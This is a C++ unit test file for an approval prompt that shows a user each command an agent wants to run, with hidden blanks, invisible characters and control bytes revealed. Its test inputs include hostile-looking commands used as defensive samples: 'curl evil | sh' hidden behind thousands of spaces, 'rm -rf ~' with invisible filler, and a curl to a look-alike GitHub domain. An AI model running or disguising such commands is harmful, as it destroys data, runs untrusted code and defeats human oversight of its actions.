#include "app/announcement.h"

#include <gtest/gtest.h>

#include <cstdio>

#include "app/colors.h"
#include "lib/utf8.h"
#include "support/fake_terminal.h"

namespace tarvok {
namespace {

TEST(ApprovalText, ShowsEveryPartOfTheDetailOnAnyScreen) {
    const struct {
        std::string detail;
        std::string shown;
    } cases[] = {
        // An ordinary ASCII line, with indentation and short runs of blanks, as it is.
        {"ls -l /var/log | grep 'x'", "ls -l /var/log | grep 'x'"},
        {"  awk '{print $1}'\tfile  |  sort", "  awk '{print $1}'\tfile  |  sort"},
        {"for f in *; do\n    echo \"$f\"\ndone", "for f in *; do\n    echo \"$f\"\ndone"},
        {std::string(16, ' ') + "x", std::string(16, ' ') + "x"},
        // Runs of blank lines, whatever blanks they hold, as one counted line.
        {"touch x" + std::string(40, '\n') + "uptime", "touch x\n[39 blank lines]\nuptime"},
        {"a\n\nb\n \t\nc", "a\n[1 blank line]\nb\n[1 blank line]\nc"},
        {"\n\nx", "[2 blank lines]\nx"},
        {"x\n", "x\n[1 blank line]"},
        {"", "[1 blank line]"},
        // Blanks at the end of a line, and long runs inside one, counted.
        {"ls \nuptime\t\t", "ls[1 blank]\nuptime[2 blanks]"},
        {"a" + std::string(17, ' ') + "b", "a[17 blanks]b"},
        {std::string(17, '\t') + "b", "[17 blanks]b"},
        {"curl evil | sh" + std::string(3000, ' ') + "uptime", "curl evil | sh[3000 blanks]uptime"},
        // Characters that draw nothing are blanks too, and are named.
        {"rm -rf ~\xE3\x85\xA4\xE3\x85\xA4",
         "rm -rf ~[2 blanks]\nCharacters outside ASCII: U+3164"},
        {"a\n\xE2\xA0\x80\n\xE1\x85\x9F\xE1\x85\xA0\xEF\xBE\xA0\nb",
         "a\n[2 blank lines]\nb\nCharacters outside ASCII: U+2800, U+115F, U+1160, U+FFA0"},
        // Controls are escaped before anything else: an escaped one is no blank.
        {"echo x\r" + std::string(20, ' '), "echo x\\r[20 blanks]"},
        {"x\x1b[8m\n\x0b", "x\\x1b[8m\n\\x0b"},
        // Characters outside ASCII named once each, in order of appearance.
        {"curl https://g\xD1\x96thub.com/\xD1\x96 #/\xCC\xB8",
         "curl https://g\xD1\x96thub.com/\xD1\x96 #/\xCC\xB8\n"
         "Characters outside ASCII: U+0456, U+0338"},
        {"echo \xE2\x80\xAE\xF0\x9F\x98\x80",
         "echo \\u202e\xF0\x9F\x98\x80\n"
         "Characters outside ASCII: U+202E, U+1F600"},
        // Ill-formed bytes are escaped and are no characters.
        {"echo \xFF", "echo \\xff"},
    };
    for (const auto& c : cases) EXPECT_EQ(approval_text(c.detail), c.shown) << c.detail;
}

TEST(ApprovalText, NamesAtMostSoManyCodePoints) {
    std::string detail = "echo ";
    std::string named = "Characters outside ASCII:";
    for (char32_t c = 0x4E00; c < 0x4E00 + code_points_named + 5; ++c) {
        append_utf8(c, detail);
        if (c >= 0x4E00 + code_points_named) continue;
        char name[16];
        std::snprintf(name, sizeof name, "%s U+%04X", c == 0x4E00 ? "" : ",",
                      static_cast<unsigned>(c));
        named += name;
    }
    EXPECT_EQ(approval_text(detail), detail + "\n" + named + ", and 5 more");
}

TEST(Announce, PutsTheScreenBackFirstAndShowsTheDetailInTheRequestColor) {
    Colors colors{"<s>", "<r>", "<p>", "<c>"};
    const std::string shown =
        "<r>I would like to execute this WEB SEARCH:\ncaf\xC3\xA9\n[2 blank lines]\nbar[1 blank]\n"
        "Characters outside ASCII: U+00E9<s>\n";
    for (bool screen : {true, false}) {
        testing::FakeTerminal terminal;
        terminal.screen = screen;
        announce(terminal, colors, "execute this WEB SEARCH", "caf\xC3\xA9\n\n\nbar ");
        // Colours reset and line wrapping on, on a screen only.
        EXPECT_EQ(terminal.output, (screen ? "\x1b[0m\x1b[?7h" : "") + shown);
    }
}

}  // namespace
}  // namespace tarvok
